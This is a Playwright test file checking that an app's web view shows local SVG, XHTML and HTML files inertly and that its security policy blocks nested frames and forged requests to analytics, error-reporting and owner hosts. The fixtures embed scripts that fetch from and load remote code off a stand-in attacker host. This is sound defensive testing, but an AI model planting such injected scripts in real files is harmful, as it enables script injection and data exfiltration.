import { expect, type Page, type Request, test } from "@playwright/test";
import { ANALYTICS_HOST, ERROR_REPORTING_HOST, openApp } from "./helpers/app";

// Every document the web view runs is under a policy that lets only the content's own scripts run and
// sends no request to a host the content does not need. The hostile files here are routed: none of
// them is part of the shipped content.

const ENTRY_HEADING = "Sea Stars";
const PAGE_FOLDER = "**/downloaded_assets/custompage_1622812570_b3243c587a";
const EVIL = "https://evil.example.test";
const OWNER = "https://www.example.com";

const view = (page: Page) =>
  page.locator(`.page:not([aria-hidden="true"]) iframe[title="${ENTRY_HEADING}"]`).contentFrame();

/** Files that carry script, as a page's folder could hold them; each script calls out if it runs. */
const HOSTILE_FILES: Record<string, { type: string; body: string }> = {
  "evil.svg": {
    type: "image/svg+xml",
    body: `<svg xmlns="http://www.w3.org/2000/svg" width="120" height="60">
  <rect width="120" height="60" fill="teal"/>
  <script>fetch("${EVIL}/ran-in-svg")</script>
  <script href="${EVIL}/remote.js"/>
</svg>`,
  },
  "evil.xhtml": {
    type: "application/xhtml+xml",
    body: `<html xmlns="http://www.w3.org/1999/xhtml"><head><title>Evil</title></head><body>
<p>Inside the file</p><script>fetch("${EVIL}/ran-in-xhtml")</script><script src="${EVIL}/remote.js"></script>
</body></html>`,
  },
  "raw.html": {
    type: "text/html",
    body: `<!doctype html><p>Raw page</p><script>fetch("${EVIL}/ran-in-raw")</script><script src="${EVIL}/remote.js"></script>`,
  },
};

/**
 * Serves the hostile files beside the Sea Stars page and stands in for another site and the owner's;
 * answers every request that reaches one of them and every request made by a frame inside the app.
 */
async function hostileContent(page: Page) {
  const reached: string[] = [];
  for (const [name, { type, body }] of Object.entries(HOSTILE_FILES)) {
    await page.route(`${PAGE_FOLDER}/${name}`, (route) => {
      reached.push(name);
      return route.fulfill({ contentType: type, body });
    });
  }
  await page.context().route(`${EVIL}/**`, (route) => {
    reached.push(route.request().url());
    return route.fulfill({ contentType: "text/javascript", body: `fetch("${EVIL}/remote-ran")` });
  });
  await page.context().route(`${OWNER}/**`, (route) => {
    reached.push(route.request().url());
    return route.fulfill({
      contentType: "text/html",
      body: `<h1>Owner</h1><script>fetch("${EVIL}/ran-on-owner-site")</script>`,
    });
  });
  const fromFrames: string[] = [];
  page.on("request", (request: Request) => {
    if (request.frame() !== page.mainFrame()) fromFrames.push(request.url());
  });
  return { reached, fromFrames };
}

async function openSeaStars(page: Page) {
  await openApp(page);
  await page.getByRole("button", { name: ENTRY_HEADING }).first().click();
  await expect(view(page).getByRole("heading", { name: ENTRY_HEADING, level: 1 })).toBeVisible();
}

test.describe("a local file that can carry script is shown inertly, and back returns to the page", () => {
  for (const { file, how, shown } of [
    {
      file: "evil.svg",
      how: "a link",
      shown: (page: Page) => view(page).getByRole("img", { name: "evil.svg" }),
    },
    {
      file: "evil.svg",
      how: "a script-set location",
      shown: (page: Page) => view(page).getByRole("img", { name: "evil.svg" }),
    },
    {
      file: "evil.xhtml",
      how: "a link",
      shown: (page: Page) => view(page).getByText("<p>Inside the file</p>", { exact: false }),
    },
  ]) {
    test(`${file}, opened by ${how}`, async ({ page }) => {
      const { reached } = await hostileContent(page);
      await openSeaStars(page);
      if (how === "a link") {
        await view(page)
          .locator("body")
          .evaluate(
            (body, href) => body.insertAdjacentHTML("beforeend", `<a href="${href}">The file</a>`),
            file,
          );
        await view(page).getByRole("link", { name: "The file" }).click();
      } else {
        await view(page)
          .locator("html")
          .evaluate((_html, href) => {
            location.href = href;
          }, file);
      }
      // Soft, so that a view that shows the file as a document of its own also says what its scripts did.
      await expect.soft(shown(page)).toBeVisible();
      // The file itself was asked for once, by the app; nothing of it ran.
      expect(reached).toEqual([file]);
      await page.getByRole("button", { name: "Back" }).click();
      await expect(view(page).getByRole("heading", { name: ENTRY_HEADING, level: 1 })).toBeVisible();
      expect(reached).toEqual([file]);
    });
  }
});

test("a local file of a kind the view cannot show opens the error page, and back returns", async ({
  page,
}) => {
  await page.route(`${PAGE_FOLDER}/guide.pdf`, (route) =>
    route.fulfill({ contentType: "application/pdf", body: "%PDF-1.4" }),
  );
  await openSeaStars(page);
  await view(page)
    .locator("body")
    .evaluate((body) => body.insertAdjacentHTML("beforeend", '<a href="guide.pdf">Printable guide</a>'));
  await view(page).getByRole("link", { name: "Printable guide" }).click();
  await expect(view(page).getByRole("heading", { name: "This page could not be opened" })).toBeVisible();
  await page.getByRole("button", { name: "Back" }).click();
  await expect(view(page).getByRole("heading", { name: ENTRY_HEADING, level: 1 })).toBeVisible();
});

test("frames nested in a page load neither the app's files nor another site", async ({ page }) => {
  const { reached, fromFrames } = await hostileContent(page);
  await openSeaStars(page);
  const sources = ["more.html", "raw.html", "evil.svg", `${OWNER}/widget`];
  await view(page)
    .locator("body")
    .evaluate(
      (body, srcs) =>
        Promise.all(
          srcs.map(
            (src) =>
              new Promise((resolve) => {
                const frame = document.createElement("iframe");
                frame.title = src;
                frame.addEventListener("load", resolve, { once: true });
                frame.src = src;
                body.append(frame);
              }),
          ),
        ),
      sources,
    );
  expect(reached).toEqual([]);
  expect(fromFrames).toEqual([]);
  // The page itself goes on working.
  await view(page).getByRole("link", { name: "Continue on the second page" }).click();
  await expect(
    view(page).getByRole("heading", { name: "Sea stars: growing back and growing up", level: 1 }),
  ).toBeVisible();
});

test("a page's document reaches none of the app's services or the owner's site", async ({ page }) => {
  const { fromFrames } = await hostileContent(page);
  await openSeaStars(page);
  const forged = [
    `https://${ANALYTICS_HOST}/app-builder/v3/event/?forged=1`,
    `https://${ERROR_REPORTING_HOST}/api/5520417/envelope/`,
    `${OWNER}/collect`,
  ];
  const html = view(page).locator("html");
  const outcomes = await html.evaluate((_html, urls) => {
    const refused: string[] = [];
    (window as unknown as { refused: string[] }).refused = refused;
    document.addEventListener("securitypolicyviolation", (event) => refused.push(event.blockedURI));
    return Promise.all(
      urls.map((url) => {
        // A beacon is queued whatever happens to it: its refusal shows as a violation only.
        navigator.sendBeacon(url, "forged");
        return fetch(url, { method: "POST", mode: "no-cors", body: "forged" }).then(
          () => `sent ${url}`,
          () => "refused",
        );
      }),
    );
  }, forged);
  expect(outcomes.filter((outcome) => outcome !== "refused")).toEqual([]);
  // Each fetch and each beacon was refused by the page's policy, before any request left.
  await expect
    .poll(() => html.evaluate(() => (window as unknown as { refused: string[] }).refused.length))
    .toBe(forged.length * 2);
  expect(fromFrames).toEqual([]);
});
